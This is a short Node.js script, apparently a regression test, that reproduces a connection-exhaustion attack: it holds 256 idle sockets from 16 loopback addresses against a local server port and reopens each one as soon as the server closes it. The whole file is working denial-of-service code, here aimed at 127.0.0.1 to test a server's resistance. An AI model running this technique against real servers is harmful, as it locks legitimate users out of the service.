// The crowd that once locked every guest out: 16 addresses (127.0.0.2 to 127.0.0.17) holding 16
// idle sockets each, every one reopened as soon as the server closes it. Runs until it is ended.
// Usage: node attack.mjs PORT — prints "holding" once all 256 are open.
import { connect } from 'node:net';
import { setTimeout } from 'node:timers';

const port = Number(process.argv[2]);
const ADDRESSES = Array.from({ length: 16 }, (_, i) => `127.0.0.${i + 2}`);
const PER_ADDRESS = 16;
/** A pause before each reopening, so the attack does not spin on a refusing server. */
const REOPEN_MS = 10;
let open = 0;
let said = false;

function hold(from) {
  let connected = false;
  const socket = connect({ port, host: '127.0.0.1', localAddress: from });
  socket.on('error', () => undefined);
  socket.once('connect', () => {
    connected = true;
    open += 1;
    if (open === ADDRESSES.length * PER_ADDRESS && !said) {
      said = true;
      console.log('holding');
    }
  });
  socket.once('close', () => {
    if (connected) open -= 1;
    setTimeout(() => hold(from), REOPEN_MS);
  });
}

for (const from of ADDRESSES) for (let i = 0; i < PER_ADDRESS; i++) hold(from);
